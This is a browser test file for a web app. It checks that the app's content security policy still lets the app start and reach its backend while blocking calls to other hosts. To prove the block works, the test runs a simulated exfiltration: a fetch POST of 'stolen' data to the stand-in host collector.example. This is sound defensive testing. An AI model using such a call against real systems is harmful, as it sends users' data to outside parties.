import { cpSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { inject } from 'vitest';

import {
  contentSecurityPolicy,
  inlineHandlersOf,
  withContentSecurityPolicy,
} from '../../scripts/content-security-policy.mjs';
import { appInChromium, BUILT_SERVER_URL } from '../support/app-page';
import { ConsoleErrors } from '../support/console-errors';
import { serveStatic } from '../support/static-server';

// The host page's content security policy, as the release build stamps it, on the built app: the app
// still starts and reaches its backend, and a script cannot send anything to another host.
describe('content security policy', () => {
  const chromium = appInChromium();
  let folder: string;
  let site: { url: string; close(): Promise<void> };
  beforeAll(async () => {
    // a copy of the built app whose host page carries the policy
    folder = mkdtempSync(join(tmpdir(), 'quorvel-csp-'));
    cpSync(join(__dirname, '..', '..', 'dist', 'browser-test', 'browser'), folder, { recursive: true });
    const indexFile = join(folder, 'index.html');
    const html = readFileSync(indexFile, 'utf8');
    // the test backend hands out its files at its own URL, a picture host of its own here
    const policy = contentSecurityPolicy({
      serverUrl: BUILT_SERVER_URL,
      pictureHosts: [inject('serverUrl')],
      inlineHandlers: inlineHandlersOf(html),
    });
    writeFileSync(indexFile, withContentSecurityPolicy(html, policy));
    site = await serveStatic(folder);
  });
  afterAll(async () => {
    await site?.close();
    rmSync(folder, { recursive: true, force: true });
  });

  it('lets the app start and reach its backend, and stops a call to any other host', async () => {
    const context = await chromium.browser.newContext({ locale: 'en', serviceWorkers: 'block' });
    const consoleErrors = new ConsoleErrors(context);
    // The refused call below is reported by the browser as it refuses it.
    consoleErrors.expect(/collector\.example/);
    const backend = inject('serverUrl');
    await context.route(`${BUILT_SERVER_URL}/**`, (route) =>
      route.continue({ url: backend + route.request().url().slice(BUILT_SERVER_URL.length) }),
    );
    const page = await context.newPage();
    await page.addInitScript(() => {
      const seen: string[] = [];
      (window as unknown as { violations: string[] }).violations = seen;
      document.addEventListener('securitypolicyviolation', (event) =>
        seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
      );
    });
    const violations = () => page.evaluate(() => (window as unknown as { violations: string[] }).violations);
    const homeData = page.waitForResponse((response) => response.url().endsWith('/functions/getHomePageData'));
    await page.goto(site.url + '/');
    expect((await homeData).status()).toBe(200);
    await page.locator('app-root ion-app').waitFor();
    expect(await violations()).toEqual([]);

    const sent = await page.evaluate(async () => {
      try {
        await fetch('https://collector.example/session', { method: 'POST', body: 'stolen' });
        return 'sent';
      } catch {
        return 'stopped';
      }
    });
    expect(sent).toBe('stopped');
    await expect.poll(violations).toEqual(['connect-src https://collector.example/session']);
    await context.close();
    consoleErrors.check();
  });
});
